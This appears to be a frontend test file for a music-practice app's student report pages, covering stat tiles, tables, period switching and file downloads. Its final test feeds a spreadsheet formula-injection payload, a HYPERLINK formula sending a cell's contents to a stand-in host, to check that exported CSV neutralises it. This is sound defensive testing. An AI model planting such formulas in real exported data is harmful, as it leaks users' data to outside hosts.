import { cleanup, render, screen, within } from "@testing-library/react";
import userEvent from "@testing-library/user-event";
import { http, HttpResponse } from "msw";
import { afterEach, beforeEach, describe, expect, it, vi } from "vitest";
import { BASE, renderAt, serveRequests, server, signedIn } from "../assign/test-harness.tsx";
import { ReportsPage } from "../../pages/reports/ReportsPage.tsx";
import { PracticeReportView } from "./PracticeReportView.tsx";
import { downloadBlob, downloadCsv } from "./download.ts";

vi.hoisted(() => {
  (globalThis as { MARVILO_API_URL?: string }).MARVILO_API_URL = "https://api.test/";
});

serveRequests();

const totals = (over: Record<string, unknown> = {}) => ({
  minutes: 95,
  seconds: 5700,
  daysPracticed: 2,
  adherence: 0.49,
  routinesCompleted: 1,
  maxBpm: 120,
  ...over,
});

const report = (over: Record<string, unknown> = {}) => ({
  byDay: [
    { day: "2027-03-09", minutes: 40.4 },
    { day: "2027-03-10", minutes: 55 },
  ],
  byModule: [{ moduleId: "prog", label: "x", seconds: 5700 }],
  topExercises: [
    { moduleId: "prog", exerciseRef: "prog", label: "ignored", seconds: 3600, maxBpm: 120 },
    { moduleId: "free", label: "Tocar junto", seconds: 2100, maxBpm: 0 },
  ],
  routines: [
    {
      assignmentId: "a1",
      routineName: "Semana 1",
      ownedByStudent: true,
      startsOn: "2027-03-04",
      endsOn: "2027-03-10",
      daysPracticed: 2,
      daysElapsed: 7,
      completed: false,
      adherence: 0.2857,
    },
  ],
  totals: totals(),
  ...over,
});

const asked: string[] = [];
function serve(reply: (from: string) => Record<string, unknown>) {
  server.use(
    http.get(`${BASE}/students/:id/report`, ({ request, params }) => {
      const q = new URL(request.url).searchParams;
      asked.push(`${String(params["id"])} ${q.get("from")} ${q.get("to")}`);
      return HttpResponse.json(reply(q.get("from") ?? ""));
    }),
  );
}

beforeEach(() => {
  asked.length = 0;
  vi.useFakeTimers({ now: new Date("2027-03-10T15:00:00Z"), toFake: ["Date"] });
  signedIn();
});
afterEach(() => {
  cleanup();
  vi.useRealTimers();
});

const tile = (label: string) =>
  screen.getByText(label, { selector: ".mv-stat__label" }).closest(".mv-stat") as HTMLElement;

describe("PracticeReportView", () => {
  it("shows the tiles, charts, exercise labels and routines of a period", async () => {
    serve(() => report());
    renderAt(<PracticeReportView studentId="s1" period="7" />);
    await screen.findAllByText("1 h 35 min");
    expect(asked).toEqual(["s1 2027-03-04 2027-03-10"]);
    const adherence = tile("Aderência às rotinas");
    within(adherence).getByText("49%");
    expect(adherence.querySelector(".mv-tone-hot")).not.toBeNull();
    within(tile("Dias com treino")).getByText("de 2 dias");
    screen.getByText("04/03/2027 a 10/03/2027 · BPM máximo 120");
    const top = screen.getByRole("table", { name: "Exercícios mais treinados" });
    within(top).getByText("Progressão de figuras · Escada de figuras");
    within(top).getByText("Tocar junto");
    const routines = screen.getByRole("table", { name: "Rotinas no período" });
    within(routines).getByText("· do aluno");
    within(routines).getByText("2/7");
    within(routines).getByText("29%");
  });

  it.each([
    [0.5, "50%", "blue", null],
    [null, "—", "blue", "Sem rotina vinculada no período"],
  ])("adherence %j", async (value, text, tone, hint) => {
    serve(() => report({ totals: totals({ adherence: value }) }));
    renderAt(<PracticeReportView studentId="s1" period="30" />);
    await screen.findByText("Aderência às rotinas");
    const t = tile("Aderência às rotinas");
    within(t).getByText(text);
    expect(t.querySelector(`.mv-tone-${tone}`)).not.toBeNull();
    if (hint) within(t).getByText(hint);
  });

  it("without practice shows the empty state and still the routines", async () => {
    serve(() => report({ totals: totals({ seconds: 0, minutes: 0 }) }));
    renderAt(<PracticeReportView studentId="s1" period="30" />);
    await screen.findByText("Sem treino no período");
    expect(screen.queryByText("Minutos por dia")).toBeNull();
    screen.getByRole("table", { name: "Rotinas no período" });
  });
});

describe("ReportsPage", () => {
  it("shows the report of the address's student even when the list lacks it", async () => {
    serve(() => report());
    server.use(
      http.get(`${BASE}/students`, () =>
        HttpResponse.json({ items: [{ id: "s1", name: "Ana", email: "a@x", status: "ACTIVE" }] }),
      ),
    );
    renderAt(<ReportsPage />, "/relatorios?aluno=s9", "/relatorios");
    await screen.findAllByText("1 h 35 min");
    expect(asked[0]?.startsWith("s9 2027-02-09 2027-03-10")).toBe(true);
    await userEvent.click(screen.getByRole("radio", { name: "7 dias" }));
    // the previous report stays while the new period loads
    expect(screen.getAllByText("1 h 35 min").length).toBeGreaterThan(0);
  });

  it("without active students says so", async () => {
    server.use(http.get(`${BASE}/students`, () => HttpResponse.json({ items: [] })));
    renderAt(<ReportsPage />, "/relatorios", "/relatorios");
    await screen.findByText("Nenhum aluno ativo");
  });
});

describe("downloadBlob", () => {
  it("clicks a named link and revokes the address 30 s later", () => {
    vi.useFakeTimers();
    const create = vi.fn(() => "blob:1");
    const revoke = vi.fn();
    Object.assign(URL, { createObjectURL: create, revokeObjectURL: revoke });
    const clicked: string[] = [];
    const click = vi.spyOn(HTMLAnchorElement.prototype, "click").mockImplementation(function (
      this: HTMLAnchorElement,
    ) {
      clicked.push(this.download);
    });
    render(<div />);
    downloadBlob(new Blob(["x"]), "relatorio-2025-03-01-a-2025-03-30.pdf");
    expect(clicked).toEqual(["relatorio-2025-03-01-a-2025-03-30.pdf"]);
    expect(document.querySelector("a[download]")).toBeNull();
    vi.advanceTimersByTime(29_999);
    expect(revoke).not.toHaveBeenCalled();
    vi.advanceTimersByTime(1);
    expect(revoke).toHaveBeenCalledWith("blob:1");
    click.mockRestore();
  });
});

describe("downloadCsv", () => {
  it("saves the service's CSV with formula starts made inert, whatever the service sent", async () => {
    const saved: Blob[] = [];
    Object.assign(URL, {
      createObjectURL: (b: Blob) => (saved.push(b), "blob:csv"),
      revokeObjectURL: vi.fn(),
    });
    const click = vi.spyOn(HTMLAnchorElement.prototype, "click").mockImplementation(() => {});
    downloadCsv('nome,email\r\n"=HYPERLINK(""https://x.test/?""&A1)",a@x.com\r\n', "alunos.csv");
    click.mockRestore();
    expect(saved[0]?.type).toBe("text/csv;charset=utf-8");
    expect(await saved[0]?.text()).toBe(
      'nome,email\r\n"\'=HYPERLINK(""https://x.test/?""&A1)",a@x.com\r\n',
    );
  });
});
